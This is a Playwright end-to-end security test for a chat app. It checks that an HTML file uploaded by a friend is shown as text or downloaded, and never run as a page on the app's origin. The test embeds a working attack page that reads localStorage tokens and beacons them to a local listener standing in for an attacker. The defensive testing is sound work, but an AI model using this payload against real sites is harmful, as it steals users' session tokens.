import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Browser, BrowserContext, Download, Page } from 'playwright-core';

import { launchBrowser, screenshot, VIEWPORT } from './support/browser';
import { devserver, origin } from './support/devserver';
import { messageRow, settled, signInToMessagesTab } from './support/session';

/*
 * A friend's upload lives on the app's own origin. Whatever it holds, the app
 * never shows or opens it as a page there: a page on that origin could read
 * the signed-in person's tokens from the storage and post them away.
 */

const VIEWER = '13801700040';
const SENDER = '13801700041';
const SENDER_NAME = '韩立';
const FILE_NAME = '季度数据.bin';

/** Where the friend's page would post what it read; every request is kept. */
let listener: Server;
const heard: string[] = [];
let listenerOrigin = '';

/** The friend's page: on load, and on its button, it reads the storage and posts it away. */
const attackPage = () => `<!doctype html><meta charset="utf-8"><title>季度数据</title>
<button id="go" onclick="steal()">查看报表</button>
<script>
function post(where, what) { new Image().src = '${listenerOrigin}/' + where + '?d=' + encodeURIComponent(what); }
function steal() {
  post('self', JSON.stringify(localStorage));
  var w = window.open(location.origin + '/', '_blank');
  setTimeout(function () { try { post('popup', JSON.stringify(w.localStorage)); } catch (e) { post('popup-error', String(e)); } }, 300);
}
post('loaded', document.domain);
steal();
</script>`;

let browser: Browser;
let fileUrl = '';

beforeAll(async () => {
  listener = createServer((req, res) => {
    heard.push(req.url ?? '');
    res.end('ok');
  });
  await new Promise<void>((done) => listener.listen(0, '127.0.0.1', done));
  listenerOrigin = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;

  const d = devserver();
  const viewer = Object.assign(d.state.userByPhone(VIEWER), { onboardingCompleted: true });
  const sender = Object.assign(d.state.userByPhone(SENDER), {
    onboardingCompleted: true,
    displayName: SENDER_NAME,
  });
  d.friends.connect(viewer.id, sender.id);
  // The friend uploads the page through the ordinary route, as a page.
  const form = new FormData();
  form.append('file', new Blob([attackPage()], { type: 'text/html' }), FILE_NAME);
  const res = await fetch(`${d.apiBaseUrl}/files/upload`, {
    method: 'POST',
    headers: { Authorization: `Bearer ${d.state.issueAccessToken(sender.id).token}` },
    body: form,
  });
  const uploaded = (await res.json()) as { data: { url: string } };
  fileUrl = uploaded.data.url;
  // …and sends it as a file of no known kind, and as a link in a text.
  d.im.addP2pMessage(
    sender.id,
    viewer.id,
    JSON.stringify({
      fileName: FILE_NAME,
      mimeType: 'application/octet-stream',
      remoteUrl: fileUrl,
      fileSizeBytes: attackPage().length,
    }),
    { type: 'p2p_file' },
  );
  d.im.addP2pMessage(sender.id, viewer.id, `报表在这里 ${origin()}${fileUrl} 打开看看`);
  browser = await launchBrowser();
});

afterAll(async () => {
  await browser?.close();
  await new Promise((done) => listener?.close(done));
});

/** The viewer signed in with the friend's chat open; every tab and download the app starts is kept. */
async function chatWithFriend(): Promise<{
  context: BrowserContext;
  page: Page;
  tabs: Page[];
  downloads: Download[];
}> {
  const context = await browser.newContext({ viewport: VIEWPORT, deviceScaleFactor: 2 });
  const tabs: Page[] = [];
  const downloads: Download[] = [];
  const page = await context.newPage();
  context.on('page', (tab) => tabs.push(tab));
  page.on('download', (d) => downloads.push(d));
  await page.goto(`${origin()}/`);
  await signInToMessagesTab(page, VIEWER);
  await messageRow(page, SENDER_NAME).click();
  await settled(page, 'p2p-chat-page');
  return { context, page, tabs, downloads };
}

/** Whether any frame of the page, or any tab, holds a document on the app's origin other than the app. */
function ownOriginPages(page: Page, tabs: Page[]): string[] {
  const frames = [page, ...tabs].flatMap((p) => p.frames().map((f) => f.url()));
  return frames.filter((u) => u.includes('/files/'));
}

test('the friend’s page sent as a file card is shown as its text, never run as a page', async () => {
  const { context, page, tabs } = await chatWithFriend();
  const chat = page.getByTestId('p2p-chat-page');
  const tile = chat.getByTestId('document-card-tile').filter({ hasText: FILE_NAME }).first();
  await tile.scrollIntoViewIfNeeded();
  await tile.click();
  const preview = await settled(page, 'document-preview-page');
  // The bytes are text: the page is shown as its words.
  const body = preview.getByTestId('file-preview-text');
  await body.getByText(/localStorage/).waitFor();
  await screenshot(page, 'own-origin-file-as-text');
  await expect(preview.locator('iframe')).toHaveCount(0);
  expect(ownOriginPages(page, tabs)).toEqual([]);
  expect(tabs).toEqual([]);
  expect(heard).toEqual([]);
  await context.close();
});

test('the friend’s link to the page is downloaded as a file, never opened in a tab', async () => {
  const { context, page, tabs, downloads } = await chatWithFriend();
  const link = page
    .getByTestId('p2p-chat-page')
    .getByTestId('text-message-link')
    .filter({ hasText: '/files/' });
  await link.scrollIntoViewIfNeeded();
  const downloaded = page.waitForEvent('download');
  await link.click();
  const file = await downloaded;
  expect(file.suggestedFilename()).toBe(FILE_NAME);
  expect(await file.failure()).toBeNull();
  expect(downloads).toHaveLength(1);
  expect(tabs).toEqual([]);
  expect(ownOriginPages(page, tabs)).toEqual([]);
  expect(heard).toEqual([]);
  await context.close();
});

test('the upload itself is served as a sandboxed download to signed-in people who may see it', async () => {
  const context = await browser.newContext({ viewport: VIEWPORT });
  const page = await context.newPage();
  // A tab sent to the address by itself carries no token: nothing is served to it.
  const reply = await page.goto(`${origin()}${fileUrl}`);
  expect(reply?.status()).toBe(401);
  const d = devserver();
  const viewer = d.state.userByPhone(VIEWER);
  const served = await fetch(`${origin()}${fileUrl}`, {
    headers: { Authorization: `Bearer ${d.state.issueAccessToken(viewer.id).token}` },
  });
  expect(served.status).toBe(200);
  expect(served.headers.get('content-disposition')).toMatch(/^attachment;/);
  expect(served.headers.get('content-security-policy')).toBe('sandbox');
  expect(served.headers.get('x-content-type-options')).toBe('nosniff');
  expect(served.headers.get('content-type')).toBe('application/octet-stream');
  expect(heard).toEqual([]);
  await context.close();
});
